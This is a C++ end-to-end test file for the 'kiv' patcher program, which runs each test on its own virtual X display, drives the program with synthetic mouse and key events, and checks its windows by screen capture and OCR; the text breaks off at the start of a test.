// The kiv program end to end, each test under an X display of its own (a
// virtual X server it starts, so that other tests' windows neither show in its
// captures nor take its keys), each run with a HOME, XDG_CONFIG_HOME and
// XDG_RUNTIME_DIR of its own. What it shows is read
// back from the X server itself: the screen is captured (e2e_program, XGetImage
// on the root window), the windows it lists are cut out of the capture, their
// text is read by OCR and their colours sampled.
#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <chrono>
#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <initializer_list>
#include <map>
#include <memory>
#include <set>
#include <arpa/inet.h>
#include <atomic>
#include <dlfcn.h>
#include <mutex>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <fcntl.h>
#include <spawn.h>
#include <sstream>
#include <string>
#include <sys/stat.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>
#include <vector>

#include "patcher/loading.h"
#include "support/ui/drawntext.h"

extern char **environ;

namespace kiv::test {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using Clock = std::chrono::steady_clock;

std::string read_file(const fs::path &p) {
    std::ifstream in(p, std::ios::binary);
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
}

// True when one line of text holds every one of the words (case ignored).
bool line_with(const std::string &text, std::initializer_list<const char *> words) {
    std::istringstream in(text);
    for (std::string l; std::getline(in, l);) {
        bool all = true;
        for (const char *w : words) all = all && ocr_contains(l, w);
        if (all) return true;
    }
    return false;
}

bool has_line(const std::string &text, const std::string &line) {
    std::istringstream in(text);
    for (std::string l; std::getline(in, l);)
        if (l == line) return true;
    return false;
}

// A program started in a folder of its choice with extra environment
// entries; its standard output and error go to files.
class Program {
public:
    Program(const std::vector<std::string> &argv, const fs::path &cwd, const std::vector<std::string> &env,
            const fs::path &logs, const std::string &tag)
        : out_(logs / (tag + ".out")), err_(logs / (tag + ".err")) {
        posix_spawn_file_actions_t actions;
        posix_spawn_file_actions_init(&actions);
        posix_spawn_file_actions_addopen(&actions, 1, out_.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        posix_spawn_file_actions_addopen(&actions, 2, err_.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        posix_spawn_file_actions_addchdir_np(&actions, cwd.c_str());
        std::vector<char *> args;
        for (const std::string &a : argv) args.push_back(const_cast<char *>(a.c_str()));
        args.push_back(nullptr);
        std::vector<std::string> entries;
        for (char **e = environ; e && *e; ++e) {
            std::string entry = *e;
            bool replaced = false;
            for (const std::string &x : env) replaced |= entry.compare(0, x.find('=') + 1, x, 0, x.find('=') + 1) == 0;
            if (!replaced) entries.push_back(entry);
        }
        entries.insert(entries.end(), env.begin(), env.end());
        std::vector<char *> envp;
        for (std::string &e : entries) envp.push_back(e.data());
        envp.push_back(nullptr);
        if (posix_spawn(&pid_, argv[0].c_str(), &actions, nullptr, args.data(), envp.data()) != 0) pid_ = -1;
        posix_spawn_file_actions_destroy(&actions);
    }
    ~Program() {
        if (pid_ > 0 && status_ == kRunning) {
            kill(pid_, SIGKILL);
            waitpid(pid_, nullptr, 0);
        }
    }
    bool started() const { return pid_ > 0; }
    std::string out() const { return read_file(out_); }
    std::string err() const { return read_file(err_); }
    // Waits until a line of standard output equals text (false when the
    // program ended first or the time ran out).
    bool wait_for_line(const std::string &text, std::chrono::seconds limit) {
        for (auto end = Clock::now() + limit; Clock::now() < end; std::this_thread::sleep_for(50ms)) {
            if (has_line(out(), text)) return true;
            if (!running()) return has_line(out(), text);
        }
        return false;
    }
    // The same for a line that holds the text anywhere in it.
    bool wait_for_line_containing(const std::string &text, std::chrono::seconds limit) {
        for (auto end = Clock::now() + limit; Clock::now() < end; std::this_thread::sleep_for(50ms)) {
            const std::string o = out();
            if (o.find(text) != std::string::npos) return true;
            if (!running()) return out().find(text) != std::string::npos;
        }
        return false;
    }
    bool running() {
        if (status_ != kRunning || pid_ <= 0) return false;
        int st = 0;
        if (waitpid(pid_, &st, WNOHANG) != pid_) return true;
        status_ = WIFEXITED(st) ? WEXITSTATUS(st) : kSignalled;
        return false;
    }
    // The exit status, or -1 when it did not exit normally within the limit.
    int wait(std::chrono::seconds limit) {
        for (auto end = Clock::now() + limit; running() && Clock::now() < end;) std::this_thread::sleep_for(20ms);
        return status_ == kRunning || status_ == kSignalled ? -1 : status_;
    }
    void terminate() {
        if (running()) kill(pid_, SIGTERM);
    }
    // Every thread's stack of the running program, read with gdb when it is
    // there: what a program that does not end is waiting for.
    std::string stacks() {
        if (!running() || access("/usr/bin/gdb", X_OK) != 0) return "";
        const std::string command = "/usr/bin/gdb -batch -nx -ex 'thread apply all bt 25' -p " +
                                    std::to_string(pid_) + " 2>/dev/null";
        std::string text;
        if (FILE *p = popen(command.c_str(), "r")) {
            char buf[4096];
            for (size_t n; (n = fread(buf, 1, sizeof buf, p)) > 0;) text.append(buf, n);
            pclose(p);
        }
        return text;
    }

private:
    static constexpr int kRunning = -2, kSignalled = -1;
    fs::path out_, err_;
    pid_t pid_ = -1;
    int status_ = kRunning;
};

// One capture of the X screen: the root window's pixels and the mapped
// top-level windows.
struct Screen {
    struct Window {
        juce::Rectangle<int> bounds;
        std::string name;
    };
    juce::Image image;
    std::vector<Window> windows;

    juce::Image cut(const Window &w) const {
        auto r = w.bounds.getIntersection(image.getBounds());
        return r.isEmpty() ? juce::Image() : image.getClippedImage(r).createCopy();
    }
    // The canvas of a patcher window: the part below its menu bar, which
    // starts at the first row of the window's right edge in the colour of its
    // bottom-right corner (the canvas's background). Answers its top too.
    juce::Image canvas(const Window &w, int *top = nullptr) const {
        juce::Image shot = cut(w);
        if (!shot.isValid()) return shot;
        const int x = shot.getWidth() - 3;
        const juce::Colour background = shot.getPixelAt(x, shot.getHeight() - 3);
        int y = 0;
        while (y < shot.getHeight() && shot.getPixelAt(x, y) != background) y++;
        if (top) *top = y;
        return shot.getClippedImage(shot.getBounds().withTrimmedTop(y)).createCopy();
    }
    const Window *named(const std::string &name) const {
        for (const Window &w : windows)
            if (w.name == name) return &w;
        return nullptr;
    }
    std::vector<const Window *> named_other_than(const std::string &name) const {
        std::vector<const Window *> out;
        for (const Window &w : windows)
            if (w.name != name && !w.bounds.isEmpty()) out.push_back(&w);
        return out;
    }
    // A point inside the item of w's menu bar (top: the bar's height) that
    // reads text, looked for in word-wide steps along the bar's first span
    // pixels; (-1, -1) when none reads it.
    juce::Point<int> menu_bar_item(const Window &w, int top, const char *text, int word, int span) const {
        for (int x = w.bounds.getX(); x < w.bounds.getX() + span; x += 4) {
            juce::Image cutout = image.getClippedImage({x, w.bounds.getY(), word, top}).createCopy();
            if (ocr_contains(ocr(cutout, 4), text)) return juce::Point<int>(x + word / 3, w.bounds.getY() + top / 2);
        }
        return juce::Point<int>(-1, -1);
    }
};

juce::Image read_ppm(const fs::path &p) {
    std::string data = read_file(p);
    std::istringstream in(data);
    std::string magic;
    int w = 0, h = 0, max = 0;
    in >> magic >> w >> h >> max;
    in.get();
    if (magic != "P6" || w <= 0 || h <= 0 || max != 255) return {};
    size_t start = size_t(in.tellg());
    if (data.size() < start + size_t(w) * size_t(h) * 3) return {};
    juce::Image img(juce::Image::RGB, w, h, false);
    juce::Image::BitmapData bits(img, juce::Image::BitmapData::writeOnly);
    const auto *px = reinterpret_cast<const unsigned char *>(data.data() + start);
    for (int y = 0; y < h; y++)
        for (int x = 0; x < w; x++, px += 3) bits.setPixelColour(x, y, juce::Colour(px[0], px[1], px[2]));
    return img;
}


// A virtual X server of the test's own (Xvfb), the display of this process
// and every program it starts while it runs; the display it replaced comes
// back when it ends. Without Xvfb the test stays on the display it was given.
class PrivateDisplay {
public:
    PrivateDisplay() {
        const char *given = std::getenv("DISPLAY");
        if (given) given_ = given;
        if (access("/usr/bin/Xvfb", X_OK) != 0) return;
        int fds[2];
        if (pipe(fds) != 0) return;
        posix_spawn_file_actions_t actions;
        posix_spawn_file_actions_init(&actions);
        // Xvfb writes its display number to fd 3 once it accepts connections.
        // (The read end is closed first: it may itself be fd 3.)
        posix_spawn_file_actions_addclose(&actions, fds[0]);
        posix_spawn_file_actions_adddup2(&actions, fds[1], 3);
        posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
        // -noreset: the server keeps going when its last client leaves (a
        // reset then would break a client connecting at that moment, such as
        // a window manager started after the test's own look at the screen).
        const char *argv[] = {"/usr/bin/Xvfb", "-displayfd", "3", "-screen", "0", "1280x1024x24", "-nolisten", "tcp",
                              "-noreset", nullptr};
        if (posix_spawn(&pid_, argv[0], &actions, nullptr, const_cast<char **>(argv), environ) != 0) pid_ = -1;
        posix_spawn_file_actions_destroy(&actions);
        close(fds[1]);
        std::string number;
        char c;
        while (pid_ > 0 && read(fds[0], &c, 1) == 1 && c != '\n') number += c;
        close(fds[0]);
        if (number.empty()) return;
        setenv("DISPLAY", (":" + number).c_str(), 1);
        own_ = true;
    }
    ~PrivateDisplay() {
        if (own_) {
            if (given_.empty())
                unsetenv("DISPLAY");
            else
                setenv("DISPLAY", given_.c_str(), 1);
        }
        if (pid_ > 0) {
            kill(pid_, SIGTERM);
            waitpid(pid_, nullptr, 0);
        }
    }
    PrivateDisplay(const PrivateDisplay &) = delete;
    PrivateDisplay &operator=(const PrivateDisplay &) = delete;
    // True when the display is the test's own virtual X server.
    bool own() const { return own_; }

private:
    std::string given_;
    pid_t pid_ = -1;
    bool own_ = false;
};

// True when a window manager has taken the screen of the current display: the
// screen's window-manager selection (WM_S0) has an owner.
bool screen_has_window_manager() {
    void *x11 = dlopen("libX11.so.6", RTLD_NOW | RTLD_LOCAL);
    if (!x11) return false;
    auto open = reinterpret_cast<void *(*)(const char *)>(dlsym(x11, "XOpenDisplay"));
    auto close = reinterpret_cast<int (*)(void *)>(dlsym(x11, "XCloseDisplay"));
    auto intern = reinterpret_cast<unsigned long (*)(void *, const char *, int)>(dlsym(x11, "XInternAtom"));
    auto owner = reinterpret_cast<unsigned long (*)(void *, unsigned long)>(dlsym(x11, "XGetSelectionOwner"));
    if (!open || !close || !intern || !owner) return false;
    void *d = open(nullptr);
    if (!d) return false;
    const bool owned = owner(d, intern(d, "WM_S0", 0)) != 0;
    close(d);
    return owned;
}

// The name (WM_NAME) of the window that has the keyboard focus, or of its
// nearest named ancestor below the root; "" when none has it.
std::string focused_window_name() {
    void *x11 = dlopen("libX11.so.6", RTLD_NOW | RTLD_LOCAL);
    if (!x11) return {};
    auto open = reinterpret_cast<void *(*)(const char *)>(dlsym(x11, "XOpenDisplay"));
    auto close = reinterpret_cast<int (*)(void *)>(dlsym(x11, "XCloseDisplay"));
    auto focus = reinterpret_cast<int (*)(void *, unsigned long *, int *)>(dlsym(x11, "XGetInputFocus"));
    auto intern = reinterpret_cast<unsigned long (*)(void *, const char *, int)>(dlsym(x11, "XInternAtom"));
    auto property = reinterpret_cast<int (*)(void *, unsigned long, unsigned long, long, long, int, unsigned long,
                                             unsigned long *, int *, unsigned long *, unsigned long *,
                                             unsigned char **)>(dlsym(x11, "XGetWindowProperty"));
    auto tree = reinterpret_cast<int (*)(void *, unsigned long, unsigned long *, unsigned long *, unsigned long **,
                                         unsigned *)>(dlsym(x11, "XQueryTree"));
    auto release = reinterpret_cast<int (*)(void *)>(dlsym(x11, "XFree"));
    if (!open || !close || !focus || !intern || !property || !tree || !release) return {};
    void *d = open(nullptr);
    if (!d) return {};
    std::string found;
    unsigned long w = 0;
    int revert = 0;
    focus(d, &w, &revert);
    const unsigned long wm_name = intern(d, "WM_NAME", 0);
    // None is 0 and PointerRoot 1. The name may be of any text type (AnyPropertyType is 0).
    while (w > 1) {
        unsigned long type = 0, count = 0, after = 0;
        int format = 0;
        unsigned char *name = nullptr;
        const bool named = property(d, w, wm_name, 0, 1024, 0, 0, &type, &format, &count, &after, &name) == 0 &&
                           type != 0 && format == 8 && name;
        if (named) found.assign(reinterpret_cast<const char *>(name), count);
        if (name) release(name);
        if (named) break;
        unsigned long root = 0, parent = 0, *kids = nullptr;
        unsigned n = 0;
        if (!tree(d, w, &root, &parent, &kids, &n)) break;
        if (kids) release(kids);
        if (parent == root) break;
        w = parent;
    }
    close(d);
    return found;
}

// Real input for the program under test: pointer and key events made on the X
// server with the XTest extension (libX11 and libXtst loaded at run time), as
// a user's mouse and keyboard make them.
class XInput {
public:
    XInput() {
        void *x11 = dlopen("libX11.so.6", RTLD_NOW | RTLD_LOCAL);
        void *xtst = dlopen("libXtst.so.6", RTLD_NOW | RTLD_LOCAL);
        if (!x11 || !xtst) return;
        auto open = reinterpret_cast<void *(*)(const char *)>(dlsym(x11, "XOpenDisplay"));
        keysym_ = reinterpret_cast<unsigned long (*)(const char *)>(dlsym(x11, "XStringToKeysym"));
        keycode_ = reinterpret_cast<unsigned char (*)(void *, unsigned long)>(dlsym(x11, "XKeysymToKeycode"));
        level_ = reinterpret_cast<unsigned long (*)(void *, unsigned char, int)>(dlsym(x11, "XKeycodeToKeysym"));
        sync_ = reinterpret_cast<int (*)(void *, int)>(dlsym(x11, "XSync"));
        key_ = reinterpret_cast<int (*)(void *, unsigned, int, unsigned long)>(dlsym(xtst, "XTestFakeKeyEvent"));
        motion_ = reinterpret_cast<int (*)(void *, int, int, int, unsigned long)>(dlsym(xtst, "XTestFakeMotionEvent"));
        button_ = reinterpret_cast<int (*)(void *, unsigned, int, unsigned long)>(dlsym(xtst, "XTestFakeButtonEvent"));
        if (open && keysym_ && keycode_ && level_ && sync_ && key_ && motion_ && button_) display_ = open(nullptr);
    }
    bool usable() const { return display_ != nullptr; }

    void move(int x, int y) {
        motion_(display_, -1, x, y, 0);
        settle();
    }
    // A left click (press and release) at a screen point.
    void click(int x, int y) {
        move(x, y);
        button(1, true);
        button(1, false);
    }
    void button(unsigned b, bool down) {
        button_(display_, b, down ? 1 : 0, 0);
        settle();
    }
    // A press at one point, moved in steps, released at another.
    void drag(int x0, int y0, int x1, int y1) {
        move(x0, y0);
        button(1, true);
        for (int i = 1; i <= 8; i++) move(x0 + (x1 - x0) * i / 8, y0 + (y1 - y0) * i / 8);
        button(1, false);
    }
    // A key by its keysym name ("Return", "n"), with Control and Shift when asked.
    void key(const char *name, bool control = false, bool shift = false) {
        const unsigned long sym = keysym_(name);
        const unsigned char code = sym ? keycode_(display_, sym) : 0;
        if (!code) return;
        shift = shift || level_(display_, code, 0) != sym;
        const unsigned char ctrl = keycode_(display_, keysym_("Control_L")), sh = keycode_(display_, keysym_("Shift_L"));
        if (control) key_(display_, ctrl, 1, 0);
        if (shift) key_(display_, sh, 1, 0);
        key_(display_, code, 1, 0);
        key_(display_, code, 0, 0);
        if (shift) key_(display_, sh, 0, 0);
        if (control) key_(display_, ctrl, 0, 0);
        settle();
    }
    void type(const std::string &text) {
        for (char c : text) {
            const std::string one(1, c);
            const char *name = c == ' ' ? "space" : c == '+' ? "plus" : c == '/' ? "slash" : c == '.' ? "period"
                               : c == '-' ? "minus" : c == '_' ? "underscore" : one.c_str();
            key(name);
        }
    }

private:
    // The server has made the events when this returns; what the program
    // does with them each test waits for by a polled condition.
    void settle() { sync_(display_, 0); }
    void *display_ = nullptr;
    unsigned long (*keysym_)(const char *) = nullptr;
    unsigned char (*keycode_)(void *, unsigned long) = nullptr;
    unsigned long (*level_)(void *, unsigned char, int) = nullptr;
    int (*sync_)(void *, int) = nullptr;
    int (*key_)(void *, unsigned, int, unsigned long) = nullptr;
    int (*motion_)(void *, int, int, int, unsigned long) = nullptr;
    int (*button_)(void *, unsigned, int, unsigned long) = nullptr;
};

// The top-left corner of a patcher window's canvas on the screen: from the
// window's centre (on the canvas) left and up to where the canvas's colour
// ends (its grid dots are single pixels), or the window's corner when the
// centre is not on a canvas.
juce::Point<int> canvas_origin(const Screen &s, const Screen::Window &w) {
    const juce::Image &img = s.image;
    // The canvas's colour is read at the window's centre, or, where another
    // window lies over the centre (a window manager may stack the console over
    // part of the patcher), at the nearest point left of it, else below it,
    // that no other window covers.
    auto covered = [&](juce::Point<int> p) {
        for (const Screen::Window &o : s.windows)
            if (!(o.name == w.name && o.bounds == w.bounds) && o.bounds.contains(p)) return true;
        return false;
    };
    juce::Point<int> c = w.bounds.getCentre();
    for (juce::Point<int> p = c; covered(c) && p.x > w.bounds.getX() + 200; p.x -= 10)
        if (!covered(p)) c = p;
    for (juce::Point<int> p = c; covered(c) && p.y < w.bounds.getBottom() - 40; p.y += 10)
        if (!covered(p)) c = p;
    if (!img.getBounds().contains(c)) return w.bounds.getPosition();
    const juce::Colour bg = img.getPixelAt(c.x, c.y);
    auto edge = [&](int dx, int dy) {
        juce::Point<int> p = c, last = c;
        int misses = 0;
        while (img.getBounds().contains(p) && w.bounds.contains(p) && misses < 3) {
            if (img.getPixelAt(p.x, p.y) == bg) {
                last = p;
                misses = 0;
            } else {
                misses++;
            }
            p += juce::Point<int>(dx, dy);
        }
        return last;
    };
    return {edge(-1, 0).x, edge(0, -1).y};
}

constexpr const char *kConsole = "Kiv Runtime";
// Where write_patcher puts its loadbang box.
const juce::Rectangle<int> kLoadbangBox(10, 10, 80, 22);

// The "adder" patcher's window counts as drawn, beside the console, once its
// menu bar shows above its canvas.
bool adder_drawn(const Screen &s) {
    const Screen::Window *w = s.named("adder");
    int top = 0;
    if (w) s.canvas(*w, &top);
    return w && s.named(kConsole) && top > 0 && top < 60;
}

class ProgramTest : public ::testing::Test {
protected:
    void SetUp() override {
        build_ = fs::path(KIV_TEST_PROGRAM).parent_path();
        kiv_ = build_ / "kiv";
        if (!fs::exists(kiv_)) GTEST_SKIP() << "the kiv program is not built";
        display_ = std::make_unique<PrivateDisplay>();
        if (!std::getenv("DISPLAY")) GTEST_SKIP() << "no X display";
        char tmpl[] = "/tmp/kiv-e2e-XXXXXX";
        ASSERT_NE(mkdtemp(tmpl), nullptr);
        temp_ = tmpl;
        for (const char *d : {"home", "config", "run", "logs"}) fs::create_directories(temp_ / d);
        chmod((temp_ / "run").c_str(), 0700);
    }
    void TearDown() override {
        display_.reset();
        if (temp_.empty()) return;
        // A failed test keeps its logs and last screen capture for a look.
        if (HasFailure())
            std::printf("kept %s\n", temp_.c_str());
        else
            fs::remove_all(temp_);
    }

    std::vector<std::string> env() const {
        return {"HOME=" + (temp_ / "home").string(), "XDG_CONFIG_HOME=" + (temp_ / "config").string(),
                "XDG_RUNTIME_DIR=" + (temp_ / "run").string()};
    }
    std::unique_ptr<Program> start(const std::vector<std::string> &argv, const fs::path &cwd, const std::string &tag,
                                   std::vector<std::string> extra_env = {}) {
        std::vector<std::string> e = env();
        e.insert(e.end(), extra_env.begin(), extra_env.end());
        return std::make_unique<Program>(argv, cwd, e, temp_ / "logs", tag);
    }

    Screen grab() {
        Screen s;
        fs::path image = temp_ / "logs" / "screen.ppm";
        Program helper({KIV_TEST_PROGRAM, image.string()}, temp_, {}, temp_ / "logs", "grab");
        if (helper.wait(30s) != 0) return s;
        std::istringstream in(helper.out());
        for (std::string line; std::getline(in, line);) {
            std::istringstream l(line);
            int x = 0, y = 0, w = 0, h = 0;
            if (!(l >> x >> y >> w >> h)) continue;
            std::string name;
            std::getline(l, name);
            if (!name.empty() && name[0] == ' ') name.erase(0, 1);
            s.windows.push_back({{x, y, w, h}, name});
        }
        s.image = read_ppm(image);
        return s;
    }
    // Captures the screen until `done` accepts it or the time runs out;
    // answers the last capture.
    template <class Done>
    Screen grab_until(Done done, std::chrono::seconds limit = 60s) {
        Screen s;
        for (auto end = Clock::now() + limit; Clock::now() < end; std::this_thread::sleep_for(300ms)) {
            s = grab();
            if (s.image.isValid() && done(s)) break;
        }
        return s;
    }
    // grab_until for a capture that `done` accepts with every window where
    // the capture before found it (two captures agree: the windows are
    // drawn and left where they are).
    template <class Done>
    Screen grab_until_settled(Done done, std::chrono::seconds limit = 60s) {
        std::vector<juce::Rectangle<int>> last;
        return grab_until(
            [&](const Screen &s) {
                if (!done(s)) return false;
                std::vector<juce::Rectangle<int>> now;
                for (const Screen::Window &x : s.windows) now.push_back(x.bounds);
                const bool same = now == last;
                last = std::move(now);
                return same;
            },
            limit);
    }

    // A patcher file whose loadbang prints one line under the given name,
    // stored at rect (the patcher's window rectangle).
    fs::path write_patcher(const fs::path &folder, const std::string &file, const std::string &print,
                           const std::string &rect = "[60, 80, 300, 200]") {
        fs::create_directories(folder);
        fs::path p = folder / file;
        std::ofstream(p) << R"({"patcher": {"rect": )" << rect << R"(, "boxes": [
            {"box": {"id": "l", "kivclass": "newobj", "text": "loadbang", "patching_rect": [10, 10, 80, 22]}},
            {"box": {"id": "p", "kivclass": "newobj", "text": "print )"
                         << print << R"(", "patching_rect": [10, 60, 80, 22]}}],
          "lines": [{"patchline": {"source": ["l", 0], "destination": ["p", 0]}}]}})";
        return p;
    }

    // Each window of the capture with the text read in it (for failure messages).
    std::string describe(const Screen &s) const {
        std::string out;
        for (const Screen::Window &w : s.windows)
            out += "[" + w.name + " at " + w.bounds.toString().toStdString() + "] " + box_text(s, w, kLoadbangBox) +
                   "\n";
        return out;
    }

    // The text read in one box of a window's canvas (box: its patching
    // rectangle). OCR reads a box's text best on its own ground.
    std::string box_text(const Screen &s, const Screen::Window &w, juce::Rectangle<int> box) const {
        juce::Image c = s.canvas(w);
        if (!c.isValid()) return {};
        juce::Image area = c.getClippedImage(c.getBounds().getIntersection(box)).createCopy();
        keep_image(area, w.name + "-" + std::to_string(box.getX()) + "-" + std::to_string(box.getY()));
        return ocr(area, 4);
    }

    // Writes an image read by OCR into the logs (kept when the test fails).
    void keep_image(const juce::Image &img, const std::string &name) const {
        if (!img.isValid() || img.getWidth() <= 0 || img.getHeight() <= 0) return;
        juce::File file((temp_ / "logs" / (name + ".png")).string());
        file.deleteFile();
        juce::FileOutputStream out(file);
        if (out.openedOk()) juce::PNGImageFormat().writeImageToStream(img, out);
    }

    // True when there are n windows besides the console and each shows text.
    bool patchers_showing(const Screen &s, const char *text, size_t n) const {
        auto patchers = s.named_other_than(kConsole);
        if (patchers.size() != n) return false;
        for (const Screen::Window *w : patchers)
            if (!ocr_contains(box_text(s, *w, kLoadbangBox), text)) return false;
        return true;
    }

    // A user's whole task with real keys and clicks (see its definition).
    void whole_task();
    // The shipped lesson opened, and followed to its end (see their definitions).
    std::unique_ptr<Program> open_first_lesson(XInput &input, Screen &s, std::string &page, std::string &canvas,
                                               std::string &lesson);
    void follow_lesson();
    // Open, save and quit, twice, without moving the window (see its definition).
    void save_without_a_move();
    void rebuild_keeps_place();
    void typed_comments();
    void comments_survive(XInput &input, Program &app, juce::Point<int> origin, const fs::path &file,
                          const std::set<std::string> &words);
    std::unique_ptr<Program> open_unlocked(XInput &input, const fs::path &file, Screen::Window *w,
                                           juce::Point<int> *origin);
    struct MenuTitle {
        const char *text;
        int word, span;
    };
    bool choose_from_menu(XInput &input, const Screen::Window &w, MenuTitle title, const char *item);
    void browse_objects();
    // The shipped menu bar's menus, each opened by mouse (see its definition).
    void every_menu_by_mouse();
    void prototypes_from_the_object_menu();
    void browse_package_audio();
    // What a new user still met (see their definitions near the end).
    void comment_from_the_object_menu();
    void encapsulated_texts();
    void align_from_the_arrange_menu();
    void reference_of_route();
    void help_demonstrates(const std::string &box, const std::string &help,
                           const std::vector<std::vector<const char *>> &lines);
    // An empty patcher file "name.kivpat" in the doc folder, its window at (60, 80), 400 by 300.
    fs::path write_empty_patcher(const std::string &name) {
        fs::create_directories(temp_ / "doc");
        const fs::path p = temp_ / "doc" / (name + ".kivpat");
        std::ofstream(p) << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [], "lines": []}})";
        return p;
    }
    // Starts the program on a patcher file and waits until its window is
    // drawn and left where it is; the window (named after the file) is
    // answered through w.
    std::unique_ptr<Program> open_drawn(const fs::path &file, const std::string &tag, Screen::Window *w) {
        auto app = start({kiv_.string(), file.string()}, file.parent_path(), tag);
        const std::string name = file.stem().string();
        Screen s = grab_until_settled(
            [&](const Screen &s) {
                const Screen::Window *x = s.named(name);
                return x && s.named(kConsole) && canvas_origin(s, *x).y > x->bounds.getY();
            },
            120s);
        if (const Screen::Window *x = s.named(name)) *w = *x;
        return app;
    }
    // Unlocks the patcher of window w (Ctrl+E after a click on its empty
    // canvas, again while the grid of an unlocked canvas does not show).
    bool unlock(XInput &input, const Screen::Window &w) {
        auto grid_shows = [&](const Screen &s) {
            const Screen::Window *now = s.named(w.name);
            if (!now) return false;
            juce::Image c = s.canvas(*now);
            if (!c.isValid() || c.getWidth() < 300 || c.getHeight() < 200) return false;
            const juce::Colour ground = c.getPixelAt(c.getWidth() - 3, c.getHeight() - 3);
            return ink(c, {150, 100, 140, 80}, ground, 20) > 0;
        };
        Screen s = grab();
        for (int attempt = 0; attempt < 3 && !grid_shows(s); ++attempt) {
            const juce::Point<int> o = canvas_origin(s, w);
            input.click(o.x + 300, o.y + 250);
            input.key("e", true);
            s = grab_until(grid_shows, 15s);
        }
        return grid_shows(s);
    }

    fs::path build_, kiv_, temp_;
    std::unique_ptr<PrivateDisplay> display_;
};

// Documents: each file named on a command line comes up in a window of its
// own; a later launch's relative name is a file of that launch's folder.
TEST_F(ProgramTest, DocumentsOpenInWindowsOfTheirOwn) {
    write_patcher(temp_ / "one", "a.kivpat", "a");
    write_patcher(temp_ / "one", "b.kivpat", "wrong-b");  // the later launch must not open this one
    write_patcher(temp_ / "two", "b.kivpat", "b", "[420, 80, 300, 200]");
    auto first = start({kiv_.string(), "a.kivpat"}, temp_ / "one", "first");
    ASSERT_TRUE(first->wait_for_line("a: bang", 60s)) << first->out() << first->err();
    auto later = start({kiv_.string(), "b.kivpat"}, temp_ / "two", "later");
    EXPECT_EQ(later->wait(60s), 0) << later->err();
    EXPECT_TRUE(first->wait_for_line("b: bang", 60s)) << first->out() << first->err();
    EXPECT_FALSE(has_line(first->out(), "wrong-b: bang"));

    // Two patcher windows, each showing its boxes once painted.
    Screen s = grab_until([&](const Screen &s) { return patchers_showing(s, "loadbang", 2); });
    auto patchers = s.named_other_than(kConsole);
    ASSERT_EQ(patchers.size(), 2u);
    EXPECT_NE(patchers[0]->bounds, patchers[1]->bounds);
    EXPECT_TRUE(patchers_showing(s, "loadbang", 2)) << describe(s);
    first->terminate();
    EXPECT_EQ(first->wait(60s), 0);
}

// A window stored beyond the screen's right and bottom edges, and one stored
// above and left of it, open fully on the screen.
TEST_F(ProgramTest, WindowStoredOffTheScreenOpensOnIt) {
    fs::path far = write_patcher(temp_ / "one", "far.kivpat", "far", "[5000, 4000, 300, 200]");
    fs::path before = write_patcher(temp_ / "one", "before.kivpat", "before", "[-900, -700, 300, 200]");
    auto app = start({kiv_.string(), far.string(), before.string()}, temp_, "app");
    ASSERT_TRUE(app->wait_for_line("before: bang", 60s)) << app->out() << app->err();
    Screen s = grab_until([&](const Screen &s) { return patchers_showing(s, "loadbang", 2); });
    auto patchers = s.named_other_than(kConsole);
    ASSERT_EQ(patchers.size(), 2u);
    ASSERT_TRUE(s.image.isValid());
    EXPECT_TRUE(patchers_showing(s, "loadbang", 2)) << describe(s);
    for (const Screen::Window *w : patchers)
        EXPECT_TRUE(s.image.getBounds().contains(w->bounds)) << w->name << " at " << w->bounds.toString();
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// The build's type, read from its cache, so that the run script configures
// the build under test as it is.
std::string cached(const fs::path &build, const std::string &key) {
    std::istringstream in(read_file(build / "CMakeCache.txt"));
    for (std::string line; std::getline(in, line);)
        if (line.rfind(key + ":", 0) == 0) return line.substr(line.find('=') + 1);
    return {};
}

// A project file named on the command line opens its project: the top-level
// patcher comes up in a window, the other one stays closed, and a box of the
// top-level patcher finds its abstraction in the project before a file of
// the same name in the launch folder.
TEST_F(ProgramTest, AProjectFileOpensItsTopLevelPatcher) {
    fs::path song = temp_ / "home" / "Documents" / "kiv" / "Projects" / "Song";
    fs::create_directories(song / "patchers");
    std::ofstream(song / "Song.kivproj") << R"({"name": "Song", "version": 1, "viewrect": [420, 320, 300, 300],
        "contents": {"patchers": {
        "main.kivpat": {"kind": "patcher", "local": 1, "toplevel": 1},
        "second.kivpat": {"kind": "patcher", "local": 1},
        "chime.kivpat": {"kind": "patcher", "local": 1}}}})";
    std::ofstream(song / "patchers" / "main.kivpat") << R"({"patcher": {"rect": [60, 80, 300, 200], "boxes": [
        {"box": {"id": "t", "kivclass": "message", "text": "song main", "patching_rect": [10, 10, 80, 22]}},
        {"box": {"id": "c", "kivclass": "newobj", "text": "chime", "patching_rect": [10, 60, 80, 22]}}]}})";
    write_patcher(song / "patchers", "second.kivpat", "secondopened", "[420, 80, 300, 200]");
    write_patcher(song / "patchers", "chime.kivpat", "fromproject");
    write_patcher(temp_ / "one", "chime.kivpat", "fromsearchpath");
    auto app = start({kiv_.string(), (song / "Song.kivproj").string()}, temp_ / "one", "project");
    ASSERT_TRUE(app->wait_for_line("fromproject: bang", 60s)) << app->out() << app->err();
    // Opened once, the project shows its top-level patcher and its own window
    // (at the place its file keeps): the tree of its categories.
    std::string tree;
    auto shown = [&](const Screen &s) {
        const Screen::Window *main = s.named("main"), *project = s.named("Song");
        tree = project ? ocr(s.cut(*project)) : "";
        return s.named_other_than(kConsole).size() == 2 && main &&
               ocr_contains(box_text(s, *main, kLoadbangBox), "song main") && ocr_contains(tree, "Patchers");
    };
    Screen s = grab_until(shown);
    EXPECT_TRUE(shown(s)) << describe(s) << tree;
    EXPECT_FALSE(has_line(app->out(), "fromsearchpath: bang"));
    EXPECT_FALSE(has_line(app->out(), "secondopened: bang"));
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// The README's way: scripts/run.sh on a patcher file, with the build under test
// as its build folder, configured as it is (its configure and build then
// change nothing; the program it starts is the one under test).
TEST_F(ProgramTest, RunScriptShowsTheConsoleAndThePatcher) {
